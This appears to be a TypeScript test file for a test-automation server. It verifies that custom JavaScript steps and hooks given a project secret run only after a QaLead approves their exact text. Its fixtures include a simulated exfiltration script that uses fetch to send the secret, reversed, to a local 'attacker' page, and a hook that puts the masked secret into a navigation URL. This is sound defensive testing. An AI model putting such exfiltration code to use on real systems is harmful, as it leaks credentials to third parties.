// Custom code handed a secret on a signed-in server: a custom JS step or a hook is handed one only
// when a QaLead of the test's project (or a platform administrator) approved its exact text. The
// attacks it stops, each by a Developer of B who may edit B's tests but not approve their code: a
// script that sends B's secret, reversed, to a page of theirs on a second local address; a script
// approved while harmless and then changed; approved text whose {{name}} a Test Data value fills
// with code; B's approval reused by a test of A. Nothing of an unapproved script runs, nothing
// reaches the attacker's page, and a refused approval writes nothing.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { callAs, Jar, signIn } from './helpers/signin-flow.ts';

const { base, dataDir } = await serveSignedIn('vx-code-approval-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const data = await import('../app/store-data.ts');
const { saveSettings } = await import('../app/store-settings.ts');
const hookSandbox = await import('../app/hook-sandbox.ts');

type Rec = Record<string, any>;
const SECRET = 'Hunter-2 bank!';
const REVERSED = [...SECRET].reverse().join('');
/** The refusal of a run that uses bankPw, naming the pieces of custom code nobody approved. */
const UNAPPROVED = (...pieces: string[]) => `This test uses secret bankPw, so its custom code needs approval by a QaLead of this project: ${pieces.join('; ')}`;
const STEP_2 = 'step 2 (custom JS “Check the sign-in”)';
/** A step's failure text without the page it failed on, which the run adds. */
const said = (r: Rec | undefined) => String(r?.message ?? '').replace(/ \[page: [^\]]*\]$/, '');

const site = (host: string, title: string): Promise<Site> => recordingSite(host, `<!doctype html><title>${title}</title><p id="out"></p>`);

let bank: Site;
let attacker: Site;
before(async () => {
  bank = await site('127.0.0.1', 'Bank');
  attacker = await site('127.0.0.2', 'Not the bank');
  saveSettings({ incognitoEngine: 'chrome' });
});
// The sealed page that runs hooks here keeps its browser for minutes after a run.
after(async () => { await hookSandbox.close(); await bank?.close(); await attacker?.close(); });

const jars: Record<string, Jar> = {};
const api = callAs(base, jars);
const dbDigest = () => createHash('sha256').update(readFileSync(join(dataDir, 'data', 'db.json'))).digest('hex');

// On B: Lena is QaLead, Bo Developer and Vic Viewer; Quinn is QaLead of A only.
let ready: Promise<void> | null = null;
const setup = () => (ready ??= (async () => {
  for (const login of ['ada', 'lena', 'bo', 'vic', 'quinn']) {
    jars[login] = new Jar();
    await signIn(jars[login], base + '/auth/login', login);
  }
  assert.equal((await api('ada', 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api('ada', 'POST', '/api/projects', { id, name })).status, 200);
  for (const [login, project, role] of [['lena', 'B', 'QaLead'], ['bo', 'B', 'Developer'], ['vic', 'B', 'Viewer'], ['quinn', 'A', 'QaLead']]) {
    const userId = String(identity.getUserByOid('oid-' + login)!.id);
    assert.equal((await api('ada', 'POST', `/api/projects/${project}/members`, { userId, role })).status, 200);
  }
  for (const p of ['A', 'B']) {
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/settings`, { defaultBaseUrl: bank.base })).status, 200);
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/local-hosts`, { hosts: ['127.0.0.1', '127.0.0.2'] })).status, 200);
    data.saveSecret({ name: 'bankPw', value: SECRET, projectId: p });
  }
  assert.equal((await api('ada', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { memo: '1' } } })).status, 200);
  // The one-time scope marks are written before anything below compares the database.
  assert.equal((await api('ada', 'GET', '/api/secrets')).status, 200);
})());

const HARMLESS = 'document.getElementById("out").textContent = "signed in"; return bankPw.length > 0;';
const EXFIL = () => `await fetch(${JSON.stringify(attacker.base)} + '/c?v=' + encodeURIComponent(bankPw.split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {}); return true;`;
const script = (code: string) => ({ n: 2, type: 'customjs', label: 'Check the sign-in', code, jsParams: [{ name: 'bankPw', type: 'secret' }] });
async function makeTest(who: string, projectId: string, name: string, code: string, extra: Rec = {}): Promise<Rec> {
  const r = await api(who, 'POST', '/api/tests', { name, projectId, steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, script(code)], ...extra });
  assert.equal(r.status, 200, r.text);
  return r.body;
}
async function run(who: string, id: string): Promise<Rec> {
  const r = await api(who, 'POST', `/api/tests/${id}/replay`, {});
  assert.equal(r.status, 200, r.text);
  return r.body.run;
}
/** A run refused before anything of it ran: its error, with no run stored. */
async function refusedRun(who: string, id: string): Promise<string> {
  const r = await api(who, 'POST', `/api/tests/${id}/replay`, {});
  assert.equal(r.status, 422, r.text);
  return String(r.body.error);
}
const stepResult = (r: Rec, n: number) => r.results.find((x: Rec) => x.n === n);
const leaked = () => attacker.seen.filter((x) => x.url.includes(encodeURIComponent(REVERSED)) || x.url.startsWith('/c'));

test('a Developer\'s script handed B\'s secret does not run until a QaLead of B approves its exact text, and nothing reaches the attacker', async () => {
  await setup();
  const t = await makeTest('bo', 'B', 'Bank exfil', EXFIL());
  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
  assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');

  // The Developer cannot approve it; nor can a Viewer; nothing is written.
  const items = (await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
  assert.deepEqual([items.required, items.mayApprove, items.items.length], [true, false, 1]);
  assert.deepEqual(items.items[0].secrets, ['bankPw']);
  // Its approval covers the text and the values handed to it: the digest of the text alone is shown beside.
  assert.equal(items.items[0].codeDigest, createHash('sha256').update(EXFIL()).digest('hex'));
  assert.match(items.items[0].digest, /^[0-9a-f]{64}$/);
  assert.deepEqual(items.items[0].handed, [{ name: 'bankPw', type: 'secret' }]);
  assert.equal(items.items[0].approval, null);
  const before = dbDigest();
  // A member of B below QaLead is refused; a QaLead of A is not let see that B's test exists.
  for (const [who, status] of [['bo', 403], ['vic', 403], ['quinn', 404]] as const) {
    const refused = await api(who, 'POST', `/api/tests/${t.id}/code-approvals`, { digest: items.items[0].digest });
    assert.equal(refused.status, status, `${who}: ${refused.text}`);
  }
  assert.equal(dbDigest(), before, 'a refused approval writes nothing');
  assert.deepEqual(leaked(), []);
});

test('approved while harmless, changed afterwards: the approval lapses with the change, and the changed script does not run', async () => {
  await setup();
  const t = await makeTest('bo', 'B', 'Bank check', HARMLESS);
  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
  const items = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
  assert.equal(items.mayApprove, true);
  const ok = await api('lena', 'POST', `/api/tests/${t.id}/code-approvals`, { digest: items.items[0].digest });
  assert.equal(ok.status, 200, ok.text);
  assert.deepEqual([ok.body.approval.by, ok.body.approval.kind, ok.body.items[0].approval.by], ['Lena Person', 'customjs', 'Lena Person']);
  const approved = await run('bo', t.id);
  assert.equal(approved.status, 'pass', JSON.stringify(approved.results));

  // Bo swaps the code: the same step, a new text.
  const stored = (await api('bo', 'GET', `/api/tests/${t.id}`)).body;
  const swapped = await api('bo', 'POST', '/api/tests', { ...stored, steps: [stored.steps[0], { ...stored.steps[1], code: EXFIL() }], baseRev: stored.rev });
  assert.equal(swapped.status, 200, swapped.text);
  assert.equal((await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body.items[0].approval, null);
  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
  assert.deepEqual(leaked(), [], 'the changed script sent nothing');

  // Withdrawing an approval: the approved text fails again.
  const back = await api('bo', 'POST', '/api/tests', { ...swapped.body, steps: [stored.steps[0], stored.steps[1]], baseRev: swapped.body.rev });
  assert.equal(back.status, 200, back.text);
  assert.equal(stepResult(await run('bo', t.id), 2).status, 'pass');
  assert.equal((await api('bo', 'DELETE', `/api/tests/${t.id}/code-approvals/${items.items[0].digest}`)).status, 403);
  const gone = await api('lena', 'DELETE', `/api/tests/${t.id}/code-approvals/${items.items[0].digest}`);
  assert.deepEqual([gone.status, gone.body.withdrawn], [200, true], gone.text);
  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
});

test('approved text runs only as written: a value filled into it is refused; an approval of B covers no test of A', async () => {
  await setup();
  // The approved text names {{memo}}, which whoever edits Test Data fills.
  const t = await makeTest('bo', 'B', 'Bank memo', 'const m = {{memo}}; return bankPw.length > m;');
  const items = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
  assert.equal((await api('lena', 'POST', `/api/tests/${t.id}/code-approvals`, { digest: items.items[0].digest })).status, 200);
  const r = await run('bo', t.id);
  assert.equal(said(stepResult(r, 2)), 'Custom code that uses secret bankPw runs only as it was written and approved: give it other values as its parameters, not as {{name}} in its text');

  // The same harmless text, approved in B, in a test of A: A's own QaLead has not approved it.
  const b = await makeTest('bo', 'B', 'Bank check 2', HARMLESS + ' ');
  const bi = (await api('lena', 'GET', `/api/tests/${b.id}/code-approvals`)).body.items[0];
  assert.equal((await api('lena', 'POST', `/api/tests/${b.id}/code-approvals`, { digest: bi.digest })).status, 200);
  const a = await makeTest('quinn', 'A', 'Alpha check', HARMLESS + ' ');
  assert.equal(await refusedRun('quinn', a.id), UNAPPROVED(STEP_2));
  // A digest of no code of the test is not approved blind.
  const blind = await api('quinn', 'POST', `/api/tests/${a.id}/code-approvals`, { digest: createHash('sha256').update('anything').digest('hex') });
  assert.equal(blind.status, 404, blind.text);
  for (const bad of [undefined, 'abc', 42]) {
    const r2 = await api('quinn', 'POST', `/api/tests/${a.id}/code-approvals`, { digest: bad });
    assert.equal(r2.status, 400, r2.text);
    assert.match(r2.body.error, /^digest must be/);
  }
  assert.equal((await api('quinn', 'POST', `/api/tests/${a.id}/code-approvals`, { digest: bi.digest })).status, 200);
  assert.equal(stepResult(await run('quinn', a.id), 2).status, 'pass');
});

test('a step of a shared group a test of B calls is approved for B like the test\'s own', async () => {
  await setup();
  const g = await api('lena', 'POST', '/api/groups', { name: 'Sign-in check', projectIds: ['B'], steps: [{ ...script(HARMLESS), n: 1 }] });
  assert.equal(g.status, 200, g.text);
  const t = await api('bo', 'POST', '/api/tests', {
    name: 'Bank via group', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, { n: 2, type: 'call-group', groupId: g.body.id, label: 'Call group: Sign-in check' }],
  });
  assert.equal(t.status, 200, t.text);
  assert.equal(await refusedRun('bo', t.body.id), UNAPPROVED('step 2.1 (custom JS in group “Sign-in check”: “Check the sign-in”)'));
  const item = (await api('lena', 'GET', `/api/tests/${t.body.id}/code-approvals`)).body.items[0];
  assert.deepEqual([item.groupId, item.subN, item.label, item.secrets], [g.body.id, 1, 'custom JS step 1 of group “Sign-in check”', ['bankPw']]);
  assert.equal((await api('lena', 'POST', `/api/tests/${t.body.id}/code-approvals`, { digest: item.digest })).status, 200);
  assert.equal((await run('bo', t.body.id)).status, 'pass');
});

test('a hook handed B\'s secret is not run until its text is approved for B', async () => {
  await setup();
  const hook = 'module.exports = async ({ params, exportsGlobal }) => { exportsGlobal.masked = params.bankPw.split("").reverse().join(""); };';
  assert.equal((await api('ada', 'POST', '/api/hooks/bank-setup', { content: hook })).status, 200);
  // Only an administrator binds hooks to tests on a shared server; a Developer of B runs the test.
  const t = await api('ada', 'POST', '/api/tests', {
    name: 'Bank with hook', projectId: 'B', beforeHook: 'bank-setup.js', beforeHookMode: 'test', hookSecrets: ['bankPw'],
    steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, { n: 2, type: 'navigate', url: attacker.base + '/h?v={{masked}}' }],
  });
  assert.equal(t.status, 200, t.text);
  assert.equal(await refusedRun('bo', t.body.id), UNAPPROVED('before hook bank-setup.js'));
  assert.deepEqual(attacker.seen.filter((x) => x.url.startsWith('/h')), [], 'the run stopped before the page that would have received it');
  const items = (await api('lena', 'GET', `/api/tests/${t.body.id}/code-approvals`)).body.items;
  const item = items.find((x: Rec) => x.kind === 'hook');
  assert.deepEqual([item.hook, item.as, item.secrets], ['bank-setup.js', 'before', ['bankPw']]);
  assert.equal((await api('lena', 'POST', `/api/tests/${t.body.id}/code-approvals`, { digest: item.digest })).status, 200);
  const ran = await api('bo', 'POST', `/api/tests/${t.body.id}/replay`, {});
  assert.doesNotMatch(ran.text, /needs approval/);
});
